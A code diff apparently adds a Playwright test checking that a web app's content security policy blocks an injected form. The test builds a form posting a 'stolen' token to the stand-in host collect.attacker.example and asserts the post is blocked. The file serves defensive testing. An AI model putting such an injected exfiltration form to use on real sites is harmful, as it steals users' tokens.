@@ -1,7 +1,8 @@
 import { readdirSync, readFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { expect, test } from './support/fixtures';
-import { startSignedIn } from './support/sign-in';
+import { appIdle } from './support/idle';
+import { openLoginForm, signInThroughForm, startSignedIn } from './support/sign-in';
 
 // The remote-theme business's folder carries build data and secrets (fake values) beside what
 // the app reads, as a real business's folder does.
@@ -70,5 +71,41 @@ test.describe('what a build ships', () => {
     });
     expect(outcome).toEqual({ ran: false, external: 'blocked', sent: 'blocked' });
     expect(violations.length).toBeGreaterThanOrEqual(3);
+  });
+
+  test("under the page's security policy an injected form posts nowhere; the app's own forms still work", async ({
+    page,
+  }) => {
+    const requested: string[] = [];
+    page.on('request', (request) => requested.push(new URL(request.url()).host));
+    // The sign-in form is one of the app's own: it is handled in the page under the policy.
+    await openLoginForm(page);
+    await signInThroughForm(page);
+    await expect(page.locator('page-stores')).toBeVisible();
+    const blocked = await page.evaluate(async () => {
+      const violation = new Promise<string>((resolve) =>
+        document.addEventListener('securitypolicyviolation', (event) =>
+          resolve(event.effectiveDirective),
+        ),
+      );
+      const form = document.createElement('form');
+      form.method = 'post';
+      form.action = 'https://collect.attacker.example/';
+      const field = document.createElement('input');
+      field.name = 'token';
+      field.value = 'stolen';
+      form.append(field);
+      document.body.append(form);
+      form.submit();
+      return Promise.race([
+        violation,
+        new Promise((resolve) => setTimeout(() => resolve('not blocked'), 3000)),
+      ]);
+    });
+    expect(blocked).toBe('form-action');
+    // The browser may show its own error page in place of the blocked post by now.
+    await appIdle(page).catch(() => undefined);
+    expect(requested).not.toContain('collect.attacker.example');
+    expect(page.url()).not.toContain('attacker');
   });
 });
